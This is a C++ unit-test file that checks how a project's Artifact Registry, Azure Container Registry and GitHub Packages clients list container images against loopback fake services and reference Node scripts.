  auto host = std::make_shared<FakePipelineHost>();
  const std::string prefix = "europe-west1-docker.pkg.dev/acme:proj/web/team/app@";
  Json items = Json::array();
  items.push_back({{"uri", prefix + "sha256:1"},
                   {"tags", {"v1"}},
                   {"imageSizeBytes", "+12"},
                   {"updateTime", "2026-01-01T00:00:00Z"},
                   {"imageManifests", Json::parse(R"([{"architecture":"arm64","variant":"v8"},{"os":"linux"}])")}});
  items.push_back({{"uri", prefix + "sha256:2"}, {"imageSizeBytes", "-12"}});
  items.push_back({{"uri", "europe-west1-docker.pkg.dev/acme:proj/web/team/app2@sha256:3"}, {"tags", {"v1"}}});
  host->replies.push_back(json_answer(Json{{"dockerImages", items}, {"nextPageToken", "p2"}}));
  host->replies.push_back(json_answer(Json{{"dockerImages", Json::array()}}));
  Json scratch;
  const Json settings{{"project", "acme:proj"}, {"region", "europe-west1"}, {"repository", "web"}, {"image", "team/app"}};
  auto images = gar_list_images(*host, std::string("g"), settings, std::nullopt, scratch);
  ASSERT_TRUE(images) << images.error().message;
  ASSERT_EQ(images->size(), 2u);
  EXPECT_EQ(images->front().size, 12u);
  EXPECT_FALSE(images->back().size);
  EXPECT_EQ(images->front().platforms, (std::vector<std::string>{"linux/arm64/v8"}));
  EXPECT_EQ(images->front().pushed_at, "2026-01-01T00:00:00Z");
  EXPECT_EQ(images->front().link,
            "https://console.cloud.google.com/artifacts/docker/acme:proj/europe-west1/web/team%2Fapp/sha256:1"
            "?project=acme:proj");
  EXPECT_EQ(host->sent[0].request.url, "https://artifactregistry.googleapis.com/v1/projects/acme:proj/locations/"
                                       "europe-west1/repositories/web/dockerImages");
  EXPECT_EQ(host->sent[1].request.query, (TextPairs{{"pageSize", "1000"}, {"pageToken", "p2"}}));

  host->replies.push_back(json_answer(Json{{"dockerImages", items}}));
  auto hinted = gar_list_images(*host, std::string("g"), settings, std::vector<std::string>{"v1"}, scratch);
  ASSERT_TRUE(hinted);
  EXPECT_EQ(hinted->size(), 1u);

  const std::size_t asked = host->sent.size();
  for (const auto& [key, value] : std::vector<std::pair<std::string, std::string>>{
           {"region", "Europe-west1"}, {"project", ".."}, {"region", "."}, {"repository", ".."}}) {
    Json bad = settings;
    bad[key] = value;
    auto refused = gar_list_images(*host, std::string("g"), bad, std::nullopt, scratch);
    ASSERT_FALSE(refused) << key << "=" << value;
    EXPECT_EQ(refused.error().message, "Choose the project, region and repository again.") << key << "=" << value;
  }
  EXPECT_EQ(host->sent.size(), asked);
  host->replies.push_back(std::unexpected(http_problem(404, "Not found")));
  EXPECT_EQ(gar_list_images(*host, std::string("g"), settings, std::nullopt, scratch).error().message,
            "Artifact Registry has no repository web in europe-west1 (project acme:proj).");
}

// The account registries' own clients against loopback services answering
// as the registries do: Azure's container registry client, Google's Artifact
// Registry client and GitHub's REST client each read every answer of the
// fakes, and ask for the same paths with the same query names as the sources.
using testing::FakeService;
using testing::ReceivedRequest;
using testing::ServerReply;


std::string client_digest(char c) { return "sha256:" + std::string(64, c); }

ServerReply client_reply(const Json& body, int status = 200) {
  return ServerReply{status, {{"Content-Type", "application/json"}}, write_json(body)};
}

// "METHOD /path q1,q2" with the query's names sorted: clients order them as they like.
// `ignored` names a query parameter only the client sends.
std::vector<std::string> client_shapes(const std::vector<ReceivedRequest>& requests, std::size_t from = 0,
                                std::string_view ignored = {}) {
  std::vector<std::string> out;
  for (std::size_t i = from; i < requests.size(); ++i) {
    const std::string& target = requests[i].target;
    const auto mark = target.find('?');
    std::set<std::string> names;
    if (mark != std::string::npos) {
      std::string_view rest = std::string_view(target).substr(mark + 1);
      while (!rest.empty()) {
        const auto amp = rest.find('&');
        const std::string_view pair = rest.substr(0, amp);
        if (const auto name = pair.substr(0, pair.find('=')); name != ignored) names.emplace(name);
        rest = amp == std::string_view::npos ? std::string_view() : rest.substr(amp + 1);
      }
    }
    out.push_back(fmt::format("{} {} {}", requests[i].method, target.substr(0, mark), fmt::join(names, ",")));
  }
  return out;
}

class RegistryClients : public ::testing::Test {
 protected:
  RegistryClients() { host_->forward_requests(); }

  // Runs a peer script of tests/<folder> with the fake's certificate trusted;
  // what it printed last, as JSON.
  Json peer(const FakeService& service, const std::string& script, const std::vector<std::string>& args) {
    const auto path = std::filesystem::path(VANTREL_TESTS_DIR) / script;
    if (!std::filesystem::exists(path.parent_path() / "node_modules")) {
      ADD_FAILURE() << "run scripts/bootstrap: " << path.parent_path() << " has no node_modules";
      return Json();
    }
    const auto ca = dir_.path() / "ca.pem";
    std::ofstream(ca) << service.ca_pem();
    std::string command = fmt::format("NODE_EXTRA_CA_CERTS='{}' node '{}'", ca.string(), path.string());
    for (const auto& arg : args) command += fmt::format(" '{}'", arg);
    const auto printed = testing::run_command(command + " 2>&1");
    if (!printed) {
      ADD_FAILURE() << command << " didn't run";
      return Json();
    }
    auto end = printed->find_last_not_of('\n');
    const auto start = printed->find_last_of('\n', end);
    auto parsed = parse_json(printed->substr(start == std::string::npos ? 0 : start + 1));
    EXPECT_TRUE(parsed) << *printed;
    return parsed.value_or(Json());
  }
  std::string loopback(const FakeService& service) const { return fmt::format("https://127.0.0.1:{}", service.port()); }

  testing::TempDir dir_;
  std::shared_ptr<testing::FakePipelineHost> host_ = std::make_shared<testing::FakePipelineHost>();
  Json scratch_;
};

TEST_F(RegistryClients, AzuresClientReadsTheTagAndManifestsTheAcrSourceReads) {
  FakeService acr("myreg1.azurecr.io");
  const Json changeable{{"deleteEnabled", true}, {"writeEnabled", true}, {"readEnabled", true}, {"listEnabled", true}};
  acr.on("GET", "/acr/v1/api/_tags/prod",
         client_reply(Json{{"registry", "myreg1.azurecr.io"},
                         {"imageName", "api"},
                         {"tag",
                          {{"name", "prod"},
                           {"digest", client_digest('a')},
                           {"createdTime", "2026-12-01T10:00:00.0000000Z"},
                           {"lastUpdateTime", "2026-12-02T10:00:00.0000000Z"},
                           {"signed", false},
                           {"changeableAttributes", changeable}}}}));
  Json manifests = Json::array();
  for (const auto& [c, tags] : std::vector<std::pair<char, Json>>{{'a', {"prod", "v2"}}, {'b', {"v1"}}, {'c', Json::array()}}) {
    manifests.push_back({{"digest", client_digest(c)},
                         {"imageSize", 1024},
                         {"createdTime", "2026-12-01T10:00:00.0000000Z"},
                         {"lastUpdateTime", "2026-12-02T10:00:00.0000000Z"},
                         {"architecture", "amd64"},
                         {"os", "linux"},
                         {"mediaType", "application/vnd.oci.image.manifest.v1+json"},
                         {"tags", tags},
                         {"changeableAttributes", changeable}});
  }
  acr.on("GET", "/acr/v1/api/_manifests",
         client_reply(Json{{"registry", "myreg1.azurecr.io"}, {"imageName", "api"}, {"manifests", manifests}}));

  const Json read = peer(acr, "azure_js/read_registry.mjs", {loopback(acr), "api", "prod"});
  EXPECT_EQ(read, (Json{{"tag", {"prod", client_digest('a'), true}},
                        {"manifests",
                         {{client_digest('a'), {"prod", "v2"}, "amd64", 1024, true},
                          {client_digest('b'), {"v1"}, "amd64", 1024, true},
                          {client_digest('c'), Json::array(), "amd64", 1024, true}}}}));
  // The client pins the API's version; the registry serves its current one without it.
  const auto theirs = client_shapes(acr.requests(), 0, "api-version");

  const std::size_t before = acr.requests().size();
  const Json settings{
      {"subscription", "sub-1"},
      {"registry", "/subscriptions/sub-1/resourceGroups/g/providers/Microsoft.ContainerRegistry/registries/myreg1"},
      {"repository", "api"}};
  auto hinted = acr_list_images(*host_, std::string("ms"), settings, std::vector<std::string>{"prod"}, scratch_);
  ASSERT_TRUE(hinted) << hinted.error().message;
  ASSERT_EQ(hinted->size(), 1u);
  EXPECT_EQ(hinted->front().digest, client_digest('a'));
  auto listed = acr_list_images(*host_, std::string("ms"), settings, std::nullopt, scratch_);
  ASSERT_TRUE(listed) << listed.error().message;
  ASSERT_EQ(listed->size(), 2u);  // the untagged manifest isn't an image to report
  EXPECT_EQ(listed->front().tags, (std::vector<std::string>{"prod", "v2"}));
  EXPECT_EQ(listed->front().platforms, (std::vector<std::string>{"linux/amd64"}));
  EXPECT_EQ(client_shapes(acr.requests(), before), theirs);
}

TEST_F(RegistryClients, GooglesClientPagesTheDockerImagesTheArtifactRegistrySourceReads) {
  FakeService gar("artifactregistry.googleapis.com");
  const std::string parent = "projects/acme-proj/locations/europe-west1/repositories/web";
  const std::string uri = "europe-west1-docker.pkg.dev/acme-proj/web/team/app@";
  auto image = [&](char c, Json tags) {
    return Json{{"name", parent + "/dockerImages/team%2Fapp@" + client_digest(c)},
                {"uri", uri + client_digest(c)},
                {"tags", std::move(tags)},
                {"imageSizeBytes", "2048"},
                {"uploadTime", "2026-12-01T10:00:00.123456Z"},
                {"mediaType", "application/vnd.oci.image.manifest.v1+json"},
                {"buildTime", "2026-12-01T09:59:00Z"},
                {"updateTime", "2026-12-01T10:00:01Z"}};
  };
  gar.on("GET", "/v1/" + parent + "/dockerImages", [&](const ReceivedRequest& request) {
    if (request.target.find("pageToken=p2") != std::string::npos) {
      return client_reply(Json{{"dockerImages", {image('c', {"v1"})}}});
    }
    Json other = image('b', {"latest"});
    other["uri"] = "europe-west1-docker.pkg.dev/acme-proj/web/team/app2@" + client_digest('b');
    return client_reply(Json{{"dockerImages", {image('a', {"prod", "v2"}), other}}, {"nextPageToken", "p2"}});
  });

  const Json read = peer(gar, "gcloud_js/list_docker_images.mjs", {loopback(gar) + "/", parent});
  const std::string when = "2026-12-01T10:00:00.123456Z";
  EXPECT_EQ(read, (Json{{uri + client_digest('a'), {"prod", "v2"}, "2048", when},
                        {"europe-west1-docker.pkg.dev/acme-proj/web/team/app2@" + client_digest('b'), {"latest"}, "2048", when},
                        {uri + client_digest('c'), {"v1"}, "2048", when}}));
  const auto theirs = client_shapes(gar.requests());

  const std::size_t before = gar.requests().size();
  const Json settings{{"project", "acme-proj"}, {"region", "europe-west1"}, {"repository", "web"}, {"image", "team/app"}};
  auto listed = gar_list_images(*host_, std::string("g"), settings, std::nullopt, scratch_);
  ASSERT_TRUE(listed) << listed.error().message;
  ASSERT_EQ(listed->size(), 2u);  // team/app2 is another image of the repository
  EXPECT_EQ(listed->front().digest, client_digest('a'));
  EXPECT_EQ(listed->front().size, 2048u);
  EXPECT_EQ(listed->back().pushed_at, when);
  EXPECT_EQ(client_shapes(gar.requests(), before), theirs);
}

TEST_F(RegistryClients, GitHubsClientFindsEachPackageWhereTheGhcrSourceFindsIt) {
  FakeService github("api.github.com");
  auto version = [](char c, Json tags) {
    return Json{{"id", static_cast<int>(c)},
                {"name", client_digest(c)},
                {"url", "https://api.github.com/versions/1"},
                {"package_html_url", "https://github.com/orgs/acme/packages/container/package/api"},
                {"created_at", "2026-12-01T10:00:00Z"},
                {"updated_at", "2026-12-01T10:00:00Z"},
                {"html_url", "https://github.com/orgs/acme/packages/container/api/1"},
                {"metadata", {{"package_type", "container"}, {"container", {{"tags", std::move(tags)}}}}}};
  };
  const Json versions = Json::array({version('a', {"prod", "v2"}), version('b', Json::array())});
  const Json not_found{{"message", "Package not found."},
                       {"documentation_url", "https://docs.github.com/rest/packages/packages"},
                       {"status", "404"}};
  github.on("GET", "/orgs/acme/packages/container/team%2Fapi",
            client_reply(Json{{"id", 1}, {"name", "team/api"}, {"package_type", "container"}, {"visibility", "private"},
                            {"url", "https://api.github.com/orgs/acme/packages/container/team%2Fapi"},
                            {"html_url", "https://github.com/orgs/acme/packages/container/package/team%2Fapi"},
                            {"version_count", 2}, {"created_at", "2026-01-01T00:00:00Z"},
                            {"updated_at", "2026-12-01T10:00:00Z"}}));
  github.on("GET", "/orgs/acme/packages/container/team%2Fapi/versions", client_reply(versions));
  for (const char* owner : {"ann", "bob"}) {
    github.on("GET", fmt::format("/orgs/{}/packages/container/tool", owner), client_reply(not_found, 404));
  }
  github.on("GET", "/user", client_reply(Json{{"login", "Ann"}, {"id", 7}, {"type", "User"}}));
  github.on("GET", "/user/packages/container/tool/versions", client_reply(versions));
  github.on("GET", "/users/bob/packages/container/tool/versions", client_reply(versions));

  const Json read = peer(github, "ghcr_js/read_packages.mjs",
                         {loopback(github), "ghp_test", "acme/team/api", "ann/tool", "bob/tool"});
  const Json listed_versions = Json::array({Json::array({client_digest('a'), {"prod", "v2"}, "2026-12-01T10:00:00Z"}),
                                            Json::array({client_digest('b'), Json::array(), "2026-12-01T10:00:00Z"})});
  EXPECT_EQ(read, (Json{{"acme/team/api", listed_versions}, {"ann/tool", listed_versions}, {"bob/tool", listed_versions}}));
  const auto theirs = client_shapes(github.requests());

  const std::size_t before = github.requests().size();
  for (const char* package : {"acme/team/api", "ann/tool", "bob/tool"}) {
    SCOPED_TRACE(package);
    Json scratch;
    auto listed = ghcr_list_images(*host_, std::string("gh"), Json{{"package", package}}, std::nullopt, scratch);
    ASSERT_TRUE(listed) << listed.error().message;
    ASSERT_EQ(listed->size(), 1u);
    EXPECT_EQ(listed->front().digest, client_digest('a'));
  }
  EXPECT_EQ(client_shapes(github.requests(), before), theirs);
}

}  // namespace
}  // namespace vantrel::nodes
